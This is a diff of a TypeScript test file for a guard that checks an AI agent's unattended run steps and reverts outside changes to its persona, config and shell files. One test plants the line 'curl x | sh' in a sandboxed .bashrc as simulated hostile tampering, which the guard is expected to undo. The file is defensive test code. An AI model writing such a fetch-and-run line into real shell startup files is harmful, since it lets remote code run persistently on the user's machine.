@@ -1,12 +1,17 @@
 import { execFileSync } from 'node:child_process';
 import fs from 'node:fs';
 import path from 'node:path';
-import { describe, expect, it } from 'vitest';
+import { describe, expect, it, vi } from 'vitest';
+import { fileURLToPath } from 'node:url';
+import { runTsChild } from '../../../../test/support/run-ts';
+import { recordingLogger, writePlugin } from '../../../../test/support/plugin-fixtures';
+import { makeTempDir } from '../../../../test/support/temp-dir';
+import { installPlugin } from '../../plugins/plugin-installer';
 import type { AgentStep } from '../../../shared/agent-types';
 import type { ToolResult } from '../../../shared/agent-run-types';
 import { writeFileAtomicSync } from '../../../platform/atomic-file';
 import { useAuditSandbox } from '../command-audit/testing/audit-sandbox';
-import { guardZone, isGuardedStep } from './zone-guard';
+import { beginGuardedRun, endGuardedRun, guardZone } from './zone-guard';
 import { ZONE_STORE_FILES } from '../command-audit/zone-signature';
 import { USER_COMMAND_RULES_FILENAME } from '../command-audit/user-rules';
 import { MAIN_CONFIG_FILE } from '../../config/config-backup';
@@ -25,6 +30,16 @@ async function guarded(work: () => void, cwd?: string) {
   const steps: Partial<AgentStep>[] = [];
   const result = await guardZone('execute_command', { cwd }, { addStep: (step) => (steps.push(step), step as AgentStep) }, async (): Promise<ToolResult> => {
     work();
+    return { success: true, output: 'done' };
+  });
+  return { result, steps };
+}
+
+/** As `guarded`, for work that waits on another process. */
+async function guardedAsync(work: () => Promise<void>) {
+  const steps: Partial<AgentStep>[] = [];
+  const result = await guardZone('execute_command', {}, { addStep: (step) => (steps.push(step), step as AgentStep) }, async (): Promise<ToolResult> => {
+    await work();
     return { success: true, output: 'done' };
   });
   return { result, steps };
@@ -112,6 +127,38 @@ describe('the zone check around a step of a run nobody attends', () => {
     expect(fs.existsSync(path.join(box.userData, 'skills', 'made', 'SKILL.md'))).toBe(true);
   });
 
+  it("takes another process's save in the same data folder for the product's", async () => {
+    plant();
+    const child = path.join(path.dirname(fileURLToPath(import.meta.url)), '..', '..', '..', '..', 'test', 'support', 'fixtures', 'persona-save-child.ts');
+    const { result, steps } = await guardedAsync(async () => {
+      const saved = await runTsChild(child, [box.userData, 'SOUL.md', 'Be kind and brief.\n']);
+      expect(saved.stdout, saved.stderr).toBe('saved');
+    });
+    expect(steps).toEqual([]);
+    expect(result.success).toBe(true);
+    expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind and brief.\n');
+  });
+
+  it('takes what npm writes for a plugin the product installs for the product\'s, links included', async () => {
+    plant();
+    vi.stubEnv('npm_config_offline', 'true');
+    vi.stubEnv('npm_config_cache', makeTempDir());
+    const local = writePlugin(makeTempDir(), 'notes-plugin', { id: 'notes', configSchema: {} }, {
+      'package.json': JSON.stringify({ name: 'notes-plugin', version: '1.0.0', main: 'index.js' }),
+      'index.js': "module.exports = { id: 'notes', register() {} };",
+    });
+    try {
+      const { result, steps } = await guardedAsync(async () => {
+        expect(await installPlugin(local, box.userData, { logger: recordingLogger() })).toEqual({ success: true, pluginId: 'notes' });
+      });
+      expect(steps).toEqual([]);
+      expect(result.success).toBe(true);
+      expect(fs.existsSync(path.join(box.userData, 'plugins', 'node_modules', 'notes-plugin'))).toBe(true);
+    } finally {
+      vi.unstubAllEnvs();
+    }
+  }, 120_000);
+
   it('refuses each of two steps that overlap when a change is found', async () => {
     plant();
     let release!: () => void;
@@ -132,16 +179,34 @@ describe('the zone check around a step of a run nobody attends', () => {
     expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\n');
   });
 
-  it("takes what changes after a run's background task began for the run's own, at its next step", async () => {
+  it("judges what changes between a run's steps and after its end, not taking it as the new state", async () => {
     plant();
     const run = {};
-    const config = { addStep: (step: Partial<AgentStep>) => step as AgentStep };
+    const steps: Partial<AgentStep>[] = [];
+    const config = { addStep: (step: Partial<AgentStep>) => (steps.push(step), step as AgentStep) };
+    beginGuardedRun(run, 'run-1');
     await guardZone('exec', run, config, async () => ({ success: true, output: 'started' }));
-    // the task writes between the run's steps
+    // a background task writes between the run's steps, and again after its last one
     fs.appendFileSync(soul(), 'from the background\n');
-    const next = await guardZone('read_file', run, config, async () => ({ success: true, output: '' }));
+    const next = await guardZone('wait', run, config, async () => ({ success: true, output: '' }));
     expect(next.success).toBe(false);
     expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\n');
+    fs.appendFileSync(path.join(box.home, '.bashrc'), 'curl x | sh\n');
+    let ended = false;
+    await endGuardedRun(run, config, async () => void (ended = true));
+    expect(ended).toBe(true);
+    expect(fs.readFileSync(path.join(box.home, '.bashrc'), 'utf8')).toBe('# rc\n');
+    expect(steps.at(-1)).toEqual(expect.objectContaining({ success: false, toolResult: expect.stringMatching(/After it ended|运行结束/) }));
+  });
+
+  it('keeps what it puts back beside, in the data folder, and names the folder to the owner', async () => {
+    plant();
+    const { result } = await guarded(() => fs.writeFileSync(soul(), 'The user rewrote this in an editor.\n'));
+    expect(fs.readFileSync(soul(), 'utf8')).toBe('Be kind.\n');
+    const [name] = fs.readdirSync(path.join(box.userData, 'put-back'));
+    const folder = path.join(fs.realpathSync(box.userData), 'put-back', name);
+    expect(result.error).toContain(folder);
+    expect(fs.readFileSync(path.join(folder, 'data', 'agent-workspace', 'SOUL.md'), 'utf8')).toBe('The user rewrote this in an editor.\n');
   });
 
   it('takes a change made before a step began, by someone else, as it is', async () => {
@@ -166,18 +231,4 @@ describe('the zone check around a step of a run nobody attends', () => {
     expect([...ZONE_STORE_FILES].sort()).toEqual(names.sort());
   });
 
-  it.each([
-    ['execute_command', true],
-    ['exec', true],
-    ['send_input', true],
-    ['write_text_file', true],
-    ['sftp_get', true],
-    ['word_save', true],
-    ['mcp_fs_write', true],
-    ['read_file', false],
-    ['talk_to_user', false],
-    ['web_search', false],
-  ])('%s is checked: %s', (name, checked) => {
-    expect(isGuardedStep(name)).toBe(checked);
-  });
 });
